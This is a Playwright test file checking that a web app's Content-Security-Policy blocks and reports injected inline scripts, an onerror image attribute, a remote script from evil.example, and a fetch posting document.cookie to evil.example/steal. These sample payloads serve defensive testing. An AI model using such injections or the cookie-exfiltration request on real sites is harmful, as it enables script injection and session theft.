import { expect, test } from '@playwright/test'
import { mockSession } from './support/mock'
import { watchPolicy } from './support/policy'

// The built app runs only its own code: what a sanitiser slip or a poisoned answer could put into a
// page is refused by the page's Content-Security-Policy, and the browser reports the refusal.

interface Marked {
  __ran?: string[]
}

/** What a slip could put into a page: a script (its text, or an address), HTML, or a request. */
interface Injection {
  script?: string
  src?: string
  html?: string
  request?: string
}

const MARK = "(window.__ran = window.__ran || []).push('it ran')"

const INJECTIONS: [what: string, directive: string, blocked: string, injection: Injection][] = [
  ['an inline script', 'script-src-elem', 'inline', { script: MARK }],
  ['an event attribute', 'script-src-attr', 'inline', { html: `<img src="data:," onerror="${MARK}">` }],
  ['a script from another host', 'script-src-elem', 'https://evil.example/x.js', { src: 'https://evil.example/x.js' }],
  ['a request to another host', 'connect-src', 'https://evil.example/steal', { request: 'https://evil.example/steal' }],
]

/** Runs in the page: puts the injection in as a slip would. */
function inject({ script, src, html, request }: Injection): void {
  if (html) document.body.insertAdjacentHTML('beforeend', html)
  else if (request) fetch(request, { method: 'POST', body: document.cookie }).catch(() => undefined)
  else {
    const s = document.createElement('script')
    if (src) s.src = src
    else s.textContent = script ?? ''
    document.body.append(s)
  }
}

test.describe('the content security policy', () => {
  for (const [what, directive, blocked, injection] of INJECTIONS) {
    test(`blocks and reports ${what} put into a page`, async ({ page }) => {
      const problems: string[] = []
      const consoleErrors: string[] = []
      const violations = await watchPolicy(page, problems)
      page.on('console', (m) => m.type() === 'error' && consoleErrors.push(m.text()))
      const asked: string[] = []
      await page.route('https://evil.example/**', (r) => {
        asked.push(r.request().url())
        return r.fulfill({ contentType: 'text/javascript', body: MARK })
      })
      await mockSession(page)
      await page.goto('/#/pages/rule/rule?IDINFO=1')
      await expect(page.locator('.rich-text p').first()).toBeVisible()
      expect(problems).toEqual([])

      await page.evaluate(inject, injection)
      await expect.poll(() => violations.map((v) => `${v.directive} ${v.blocked}`)).toEqual([`${directive} ${blocked}`])
      // nothing of it ran or left the page, and the browser said so on the console too
      expect(await page.evaluate(() => (window as Marked).__ran)).toBeUndefined()
      expect(asked).toEqual([])
      await expect.poll(() => consoleErrors.join('\n')).toMatch(/Content Security Policy/)
      expect(problems.some((p) => p.startsWith('policy violation:'))).toBe(true)
      expect(problems.some((p) => p.startsWith('policy report on the console:'))).toBe(true)
    })
  }

  test("the app's own code runs under it", async ({ page }) => {
    const problems: string[] = []
    await watchPolicy(page, problems)
    await mockSession(page)
    await page.goto('/')
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
    expect(policy).toMatch(/script-src 'self' 'sha256-[A-Za-z0-9+/]+=*';/)
    // the tab bar drawn by index.html's inline script, then the app's own
    await expect(page.getByRole('tab', { name: '首页' })).toHaveAttribute('aria-selected', 'true')
    await page.waitForLoadState('networkidle')
    expect(problems).toEqual([])
  })
})
